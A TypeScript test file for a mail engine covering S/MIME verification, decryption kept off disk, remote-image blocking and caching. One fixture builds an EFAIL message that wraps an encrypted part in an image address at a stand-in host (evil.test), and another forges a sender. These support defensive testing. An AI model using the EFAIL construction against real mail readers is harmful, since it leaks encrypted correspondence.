/*
 * Checks how the mail engine reads messages, in two tests. The first appends openssl-made and
 * hand-built messages to a real Dovecot over a plain IMAP client, then opens them through the
 * engine and compares the resulting views. Its subtests share one engine, one account and the
 * table of uids, and their order matters: the case without an own key has to run before the
 * certificate is imported. The second test swaps the server for an in-memory backend that records
 * fetches, which makes cache eviction, the inline size limit and the fallback to disk countable.
 */
import { test } from 'node:test';
import assert from 'node:assert/strict';
import { execFileSync } from 'node:child_process';
import * as fs from 'node:fs';
import * as path from 'node:path';
import { ImapFlow } from 'imapflow';
import type { MailBackend } from '../../../src/mail/backend.js';
import { createMailEngine } from '../../../src/mail/engine/index.js';
import { ATTACHMENT_NOT_FOUND, NOT_HERE_OFFLINE, PARSE_CACHE_SIZE, remoteAllowed } from '../../../src/mail/engine/read.js';
import { INLINE_LIMIT } from '../../../src/mail/engine/attachments.js';
import { NO_OWN_KEY } from '../../../src/mail/engine/smime-examine.js';
import { rootInfo } from '../../../src/crypto/cert-info.js';
import { testCa, type IssuedCert } from '../../peers/ca.js';
import { startDovecot } from '../../peers/dovecot.js';
import { skipUnlessPeer } from '../../peers/peer.js';
import { storeFixture } from '../../support/mail/store-fixture.js';

const skip = skipUnlessPeer('dovecot');
/**
 * The plaintext inside the encrypted messages. The subtests search views and cache files for it,
 * so it must not occur in any header or unencrypted part.
 */
const SECRET = 'СЕКРЕТНЫЙ-ПЛАН-7';
/**
 * The only remote image in a tracked message, which is why a blocked view is expected to report
 * exactly 1.
 */
const TRACKER = 'https://tracker.test/p.gif';

/**
 * Runs openssl without a shell, feeding the input to stdin and returning stdout as bytes. A
 * non-zero exit throws and stops the test, with stderr captured on the error.
 */
function openssl(args: string[], input?: string | Buffer): Buffer {
  return execFileSync('openssl', args, { input, stdio: ['pipe', 'pipe', 'pipe'] });
}

/**
 * Returns the header lines without a final line break, so callers add their own before the next
 * header. The subject also becomes the left part of the Message-ID and later the key for finding
 * the uid, so it has to be unique in INBOX and free of spaces.
 */
function headers(from: string, subject: string): string {
  return [`From: ${from}`, 'To: alice@example.test', `Subject: ${subject}`, 'Date: Thu, 01 Jan 2026 10:00:00 +0000', `Message-ID: <${subject}@example.test>`].join('\r\n');
}

/** The entity signed with `openssl cms -sign` (detached multipart/signed) under the given From. */
function signedBy(signer: IssuedCert, from: string, subject: string, entity: string): string {
  // With -binary openssl signs the bytes as given instead of converting line endings first. The
  // entity therefore has to arrive with CRLF already, as it will travel in the message.
  const smime = openssl(['cms', '-sign', '-binary', '-md', 'sha256', '-signer', signer.certPath, '-inkey', signer.keyPath], entity).toString('utf8');
  // The replacement turns bare LF into CRLF and leaves existing CRLF alone, so the signed bytes do
  // not change. The From line stays outside the signed entity, which lets one signer be put under
  // any sender.
  return `${headers(from, subject)}\r\n${smime.replace(/\r?\n/g, '\r\n')}`;
}

/** The entity encrypted to the certificate with `openssl cms -encrypt`; only the Content-* headers and the body. */
function encryptedTo(recipient: IssuedCert, entity: string): string {
  // Line endings are converted first because the second pattern expects CRLF. MIME-Version is
  // dropped so that the result can serve as a part inside a multipart; callers that use it as a
  // whole message write that header themselves.
  return openssl(['cms', '-encrypt', '-aes256', recipient.certPath], entity).toString('utf8').replace(/\r?\n/g, '\r\n').replace(/^MIME-Version: 1.0\r\n/, '');
}

const HTML_ENTITY = `Content-Type: text/html; charset=utf-8\r\nContent-Transfer-Encoding: 8bit\r\n\r\n<p>${SECRET}</p>\r\n`;

/** A multipart/mixed message of the given parts (each its header lines, a blank line and its body). */
function mixed(from: string, subject: string, parts: string[]): string {
  // A fixed boundary is enough as long as no part contains a line starting with it.
  const b = 'part-boundary';
  const head = [headers(from, subject), 'MIME-Version: 1.0', `Content-Type: multipart/mixed; boundary="${b}"`, ''];
  // The empty last element of head produces the blank line that ends the headers, and the empty
  // string after the closing delimiter produces the final CRLF.
  return [...head, ...parts.flatMap((p) => [`--${b}`, p]), `--${b}--`, ''].join('\r\n');
}

const html = (body: string) => `Content-Type: text/html; charset=utf-8\r\n\r\n${body}`;

/** An encrypted part between two HTML parts that open and close an image address around it. */
function efail(envelope: string): string {
  // The first part leaves its src attribute open and the last one closes it. If a reader decrypted
  // the middle part and joined all three into one page, the plaintext would become the query of
  // that image address and leave with the request.
  return mixed('Bob <bob@example.test>', 'efail', [html('<img src="https://evil.test/x?'), envelope, html('">')]);
}

/**
 * Builds three parts in a fixed order: HTML with one remote and one cid image, the image that the
 * cid refers to, and a text attachment. The cid matches the Content-ID without its angle brackets.
 * The order matters because the attachment index is checked later.
 */
function tracked(subject: string): string {
  const png = Buffer.from('89504e470d0a1a0a0000000d49484452', 'hex').toString('base64');
  return mixed('Shop <news@shop.test>', subject, [
    html(`<p>Скидки</p><img src="${TRACKER}"><img src="cid:logo@shop">`),
    `Content-Type: image/png\r\nContent-ID: <logo@shop>\r\nContent-Disposition: inline\r\nContent-Transfer-Encoding: base64\r\n\r\n${png}`,
    'Content-Type: text/plain; name="price.txt"\r\nContent-Disposition: attachment; filename="price.txt"\r\n\r\nцены',
  ]);
}

test('reading over Dovecot: signatures bound to the sender, decryption kept off disk, EFAIL wrapper, remote images', { skip }, async (t) => {
  const dovecot = await startDovecot();
  t.after(() => dovecot.stop());
  const ca = await testCa();
  const alice = dovecot.users[0]!;
  // The PKCS#12 file and its password are needed for the import halfway through the test. Bob's
  // certificate is issued without one, since only its PEM files go to openssl.
  const aliceCert = await ca.issue({ commonName: 'Алиса', usage: 'email', emails: [alice.user], pkcs12Password: 'p12-пароль' });
  const bobCert = await ca.issue({ commonName: 'Боб', usage: 'email', emails: ['bob@example.test'] });

  // The signed and forged messages have the same entity and signer and differ in From and the
  // other headers, so a different verdict can only come from comparing the signer with the sender.
  // The wrongkey message is encrypted to Bob alone, whose key is never imported.
  const messages: Record<string, string> = {
    signed: signedBy(bobCert, 'Bob <bob@example.test>', 'signed', 'Content-Type: text/plain; charset=utf-8\r\n\r\nПодписано Бобом\r\n'),
    forged: signedBy(bobCert, 'Eve <eve@example.test>', 'forged', 'Content-Type: text/plain; charset=utf-8\r\n\r\nПодписано Бобом\r\n'),
    encrypted: `${headers('Bob <bob@example.test>', 'encrypted')}\r\nMIME-Version: 1.0\r\n${encryptedTo(aliceCert, HTML_ENTITY)}`,
    efail: efail(encryptedTo(aliceCert, HTML_ENTITY)),
    wrongkey: `${headers('Bob <bob@example.test>', 'wrongkey')}\r\nMIME-Version: 1.0\r\n${encryptedTo(bobCert, HTML_ENTITY)}`,
    tracked: tracked('tracked'),
  };
  // A separate client fills the mailboxes, so the engine meets the messages as mail that was
  // already on the server.
  const client = new ImapFlow({ host: '127.0.0.1', port: dovecot.ports.imaps, secure: true, tls: { ca: dovecot.caPem }, auth: { user: alice.user, pass: alice.password }, logger: false });
  await client.connect();
  const uids: Record<string, number> = {};
  try {
    // The folder must exist before the append. Its message goes nowhere else, so it is missing
    // from the uid table and the last subtest looks its uid up by listing.
    await client.mailboxCreate('Спам');
    await client.append('Спам', tracked('junk'));
    for (const raw of Object.values(messages)) await client.append('INBOX', raw);
    // A fetch works on the selected mailbox; taking the lock selects INBOX and keeps it selected
    // until the release.
    const lock = await client.getMailboxLock('INBOX');
    try {
      // The server assigns the uids, so they are read back and keyed by subject, which equals the
      // key in messages.
      for await (const m of client.fetch('1:*', { envelope: true, uid: true })) uids[m.envelope!.subject!] = m.uid;
    } finally {
      lock.release();
    }
  } finally {
    await client.logout();
  }

  const fx = storeFixture();
  t.after(() => fx.cleanup());
  // Without the system roots a signature can verify only through the root added on the next line,
  // so the result does not depend on the machine.
  fx.store.setSmimeFlags({ useSystemRoots: false });
  fx.store.addTrustedRoot(ca.caPem, rootInfo(ca.caPem).fingerprint);
  const cacheDir = path.join(fx.dir, 'mail-cache');
  // The ca callback covers the TLS link to Dovecot only. The root for S/MIME signatures comes from
  // the store and is a different certificate.
  const engine = createMailEngine({ store: fx.store, stateDir: path.join(fx.dir, 'mail-state'), cacheDir, ca: async () => [dovecot.caPem] });
  t.after(() => engine.closeAll());
  // Nothing in this test sends mail, so the outgoing port is never expected to answer.
  const id = (await fx.store.add({ type: 'imap', name: 'Алиса', email: alice.user, password: alice.password, incoming: { host: '127.0.0.1', port: dovecot.ports.imaps, security: 'tls', user: alice.user }, outgoing: { host: '127.0.0.1', port: 1, security: 'tls', user: alice.user } })).id;
  // The offline cache keeps bodies of listed messages only.
  await engine.list(id, 'INBOX', 1, 50);

  await t.test('a signature made by openssl verifies and names its signer; the signer is remembered for encryption', async () => {
    const view = await engine.message(id, 'INBOX', uids.signed!);
    // The reason is passed as the assertion message, so a failed verification says why in the test
    // output.
    assert.equal(view.smime?.verified, true, view.smime?.reason);
    assert.deepEqual([view.smime?.signed, view.smime?.signer?.emails, view.smime?.reason], [true, ['bob@example.test'], '']);
    assert.equal(view.text.trim(), 'Подписано Бобом');
    assert.ok(view.attachments.every((a) => !a.contentType.includes('pkcs7')), 'the signature part is not listed');
    // Merely opening the verified message stored the signer's certificate under the sender's
    // address, where encryption can find it.
    assert.match(fx.store.recipientCert('bob@example.test'), /BEGIN CERTIFICATE/);
  });

  await t.test('the same signature under another From does not verify', async () => {
    const view = await engine.message(id, 'INBOX', uids.forged!);
    // The signature is still reported as present, and the signer below is still Bob. Only verified
    // turns false, so the reader can be told who really signed.
    assert.deepEqual([view.smime?.signed, view.smime?.verified], [true, false]);
    assert.ok(view.smime?.reason);
    assert.equal(view.smime?.signer?.emails[0], 'bob@example.test');
  });

  await t.test('without an own key an encrypted message shows its envelope part and the reason', async () => {
    const view = await engine.message(id, 'INBOX', uids.encrypted!);
    // The comparison covers the whole object, so an extra field such as signed or signer would
    // fail it too.
    assert.deepEqual(view.smime, { encrypted: true, decrypted: false, reason: NO_OWN_KEY });
    assert.ok(!JSON.stringify(view).includes(SECRET));
    const part = view.attachments[0]!;
    assert.match(part.contentType, /pkcs7-mime/);
    // The index from the view has to lead back to the envelope bytes, so the user can save the
    // encrypted part even though it cannot be opened here.
    assert.ok((await engine.attachment(id, 'INBOX', uids.encrypted!, part.index)).content.length > 100);
  });

  // Must come after the previous subtest, which needs a store without an own key, and before the
  // next one, which needs this key.
  await fx.store.importOwnCert(aliceCert.p12!, 'p12-пароль');
  // Drop the earlier parse (as a move would) so the message is examined with the new key.
  engine.forgetParsed(id, 'INBOX', uids.encrypted!);

  await t.test('an encrypted message opens with the own key, shown alone, and never reaches the disk', async () => {
    const view = await engine.message(id, 'INBOX', uids.encrypted!, { allowRemote: false });
    assert.deepEqual(view.smime, { encrypted: true, decrypted: true });
    assert.match(view.html, new RegExp(SECRET));
    // The decrypted entity carries only Content-* headers, so subject and sender have to come from
    // the outer message.
    assert.equal(view.subject, 'encrypted');
    assert.equal(view.from[0]!.address, 'bob@example.test');
    const raw = (await engine.rawMessage(id, 'INBOX', uids.encrypted!)).toString('latin1');
    assert.ok(!raw.includes(SECRET), 'raw bytes are the message as received');
    // Walks the whole cache tree rather than one known file, so plaintext written under another
    // name or in a subfolder is found as well. Each entry has only its bare name, hence
    // parentPath.
    const onDisk = fs.readdirSync(cacheDir, { recursive: true, withFileTypes: true }).filter((e) => e.isFile());
    for (const f of onDisk) assert.ok(!fs.readFileSync(path.join(f.parentPath, f.name), 'utf8').includes(SECRET), f.name);
  });

  await t.test('a message for another key shows the reason and no plaintext', async () => {
    // An own key exists by now, so the reason has to be the failed decryption and not NO_OWN_KEY.
    const view = await engine.message(id, 'INBOX', uids.wrongkey!);
    assert.deepEqual([view.smime?.encrypted, view.smime?.decrypted], [true, false]);
    assert.match(view.smime?.reason ?? '', /^Не удалось расшифровать письмо этим ключом/);
    assert.ok(!JSON.stringify(view).includes(SECRET));
  });

  await t.test('EFAIL: an encrypted part between two HTML parts is not opened into their image address', async () => {
    // Remote images are allowed on purpose. Under the default the image would be blocked anyway,
    // and the check would say less about keeping the plaintext out.
    const view = await engine.message(id, 'INBOX', uids.efail!, { allowRemote: true });
    const shown = JSON.stringify(view);
    assert.ok(!shown.includes(SECRET), 'no plaintext in the view');
    // The encrypted part is only one of several, so the message as a whole is not treated as
    // encrypted and carries no S/MIME status.
    assert.equal(view.smime, null);
    assert.ok(view.attachments.some((a) => /pkcs7-mime/.test(a.contentType)), 'the encrypted part stays an attachment');
  });

  await t.test('remote images by request, junk folder and policy; inline images by content id', async () => {
    // Listing also puts the junk message among the listed ones, and its uid is taken from the
    // single item in the folder.
    const [junkUid] = (await engine.list(id, 'Спам', 1, 10)).items.map((m) => m.uid);
    // The columns are the label, whether the user asked for images, the folder, the policy and
    // whether blocking is expected. Rows two and three pass the same request and policy and differ
    // only in folder, so the junk rule has to be applied inside the engine and not by
    // remoteAllowed.
    const cases: Array<[string, boolean, string, Record<string, boolean>, boolean]> = [
      ['inbox, not asked', false, 'INBOX', {}, true],
      ['inbox, asked', true, 'INBOX', {}, false],
      ['junk folder, asked', true, 'Спам', {}, true],
      ['inbox, asked, BlockRemoteImages', true, 'INBOX', { BlockRemoteImages: true }, true],
    ];
    for (const [name, asked, folder, policy, blocked] of cases) {
      const uid = folder === 'INBOX' ? uids.tracked! : junkUid!;
      const view = await engine.message(id, folder, uid, { allowRemote: remoteAllowed(asked, policy) });
      assert.equal(view.remoteBlocked, blocked ? 1 : 0, name);
      // The leading space makes the match precise: an attribute whose name merely ends in src,
      // such as data-src, may still hold the address without counting as a loaded image.
      assert.equal(view.html.includes(` src="${TRACKER}"`), !blocked, name);
      assert.equal(view.junk, folder === 'Спам', name);
      // The image found by content id travels inside the message and needs no request, so it is
      // shown in all four cases, blocked or not.
      assert.match(view.html, /src="data:image\/png;base64,/, name);
      // The inline image is embedded, never listed; the text file keeps its own index.
      assert.deepEqual(view.attachments.map((a) => [a.index, a.filename]), [[1, 'price.txt']], name);
    }
    // Index 1 is taken from the listing above; the embedded image comes before it in the message,
    // so the numbering is not closed up when the image is left out of the list.
    assert.equal((await engine.attachment(id, 'INBOX', uids.tracked!, 1)).content.toString(), 'цены');
    // The message has three parts, so index 7 cannot exist and must give the known sentence
    // instead of an empty file.
    await assert.rejects(engine.attachment(id, 'INBOX', uids.tracked!, 7), { message: ATTACHMENT_NOT_FOUND });
  });
});

/** A backend that serves made-up messages and counts fetches. */
function countingBackend(fetched: string[], state: { down: boolean }): MailBackend {
  // The code property is what Node sets on a refused connection, so the engine can take this error
  // for a lost network. A fresh error is made for each failure.
  const fail = () => Object.assign(new Error('connect ECONNREFUSED 127.0.0.1:993'), { code: 'ECONNREFUSED' });
  return {
    acc: undefined as never,
    capabilities: [],
    folders: async () => [{ id: 'INBOX', name: 'INBOX', path: 'INBOX', role: 'inbox', parent: null, total: 30, unread: 0 }],
    // Paging arguments are ignored: all 30 messages come back in one list, which makes uids 1 to
    // 30 known to the engine.
    list: async () => ({
      total: 30,
      items: Array.from({ length: 30 }, (_, i) => ({
        uid: i + 1, id: String(i + 1), subject: `m${i + 1}`, from: [], to: [], cc: [], date: null, seen: false, flagged: false, answered: false, size: 1, hasAttachments: false, messageId: '', labels: [],
      })),
    }),
    // The state object is shared with the test, so setting down there affects a backend already in
    // use. The check precedes the push, so a failed attempt is not counted as a fetch.
    async raw(_folder, uid) {
      if (state.down) throw fail();
      fetched.push(String(uid));
      // Uid 2 gets an image one byte over the limit and uid 3 one of exactly the limit. For other
      // uids the size is 0 and no image part is written, so their cid reference points at nothing.
      const big = uid === 2 ? INLINE_LIMIT + 1 : uid === 3 ? INLINE_LIMIT : 0;
      // The image body is sent without a transfer encoding, and the CRLF before the next delimiter
      // belongs to the delimiter, so the decoded size equals big exactly.
      const image = big ? `\r\n--b\r\nContent-Type: image/png\r\nContent-ID: <p>\r\nContent-Disposition: inline\r\n\r\n${'x'.repeat(big)}` : '';
      return Buffer.from(`From: a@example.test\r\nSubject: m${uid}\r\nContent-Type: multipart/related; boundary=b\r\n\r\n--b\r\nContent-Type: text/html\r\n\r\n<p>письмо ${uid}</p><img src="cid:p">${image}\r\n--b--\r\n`);
    },
    setSeen: async () => true,
    move: async () => 0,
    remove: async () => 0,
    append: async () => undefined,
    close: async () => undefined,
  };
}

test('parse cache, inline image limit and the offline fallback', async () => {
  const fx = storeFixture();
  const fetched: string[] = [];
  const state = { down: false };
  const engine = createMailEngine({
    store: fx.store,
    stateDir: path.join(fx.dir, 'mail-state'),
    cacheDir: path.join(fx.dir, 'mail-cache'),
    // Replaces the real IMAP connection, so the host names in the account below are never
    // contacted for reading.
    backendFactory: () => countingBackend(fetched, state),
  });
  try {
    const id = (await fx.store.add({ type: 'imap', name: 'A', email: 'a@example.test', password: 'pw', incoming: { host: 'imap.example.test', port: 993, security: 'tls', user: 'a' }, outgoing: { host: 'smtp.example.test', port: 465, security: 'tls', user: 'a' } })).id;
    await engine.list(id, 'INBOX', 1, 50);
    // Opens one message more than the cache holds: 22 messages for 21 places, so storing the last
    // one pushes out message 1.
    for (let uid = 1; uid <= PARSE_CACHE_SIZE + 1; uid++) await engine.message(id, 'INBOX', uid);
    assert.equal(fetched.length, 22);
    await engine.message(id, 'INBOX', 1); // dropped first: fetched again
    await engine.message(id, 'INBOX', 22); // still held
    await engine.message(id, 'INBOX', 1); // a hit does not move it
    // Of the three calls only the first reached the backend. Re-reading message 1 put it back in
    // the cache and pushed out message 2, while 22 and the second read of 1 were hits.
    assert.deepEqual(fetched.slice(22), ['1']);

    // Exactly the limit is embedded; one byte more is listed instead, with its whole content.
    const [over, at] = [await engine.message(id, 'INBOX', 2), await engine.message(id, 'INBOX', 3)];
    // The image part has no file name, so the list shows a generated one, numbered from 1 while
    // the index starts at 0.
    assert.deepEqual([over.html.includes('data:image/png'), over.attachments], [false, [{ index: 0, filename: 'вложение-1', contentType: 'image/png', size: INLINE_LIMIT + 1 }]]);
    assert.equal((await engine.attachment(id, 'INBOX', 2, 0)).content.length, INLINE_LIMIT + 1);
    assert.deepEqual([at.html.includes('data:image/png'), at.attachments], [true, []]);

    // From here the backend refuses each fetch, while its folder and message lists would still
    // answer.
    state.down = true;
    // Message 25 was listed but never opened, so no copy of its body exists. The catch turns the
    // rejection into a value whose fields can be compared.
    const kept = await engine.message(id, 'INBOX', 25).catch((e) => e);
    assert.deepEqual([kept.offline, kept.message], [true, NOT_HERE_OFFLINE]);
    // Message 5 is still parsed at this point: after the re-reads of 1, 2 and 3 the cache holds 5
    // to 22 and those three. Without dropping it the next call would be a plain hit and would not
    // touch the disk copy.
    engine.forgetParsed(id, 'INBOX', 5);
    const offline = await engine.message(id, 'INBOX', 5);
    assert.deepEqual([offline.offline, offline.subject], [true, 'm5']);
    assert.equal(engine.netStatus().online, false);
  } finally {
    // The engine is closed before its directory is removed, so it does not work on files that are
    // already gone.
    await engine.closeAll();
    fx.cleanup();
  }
});
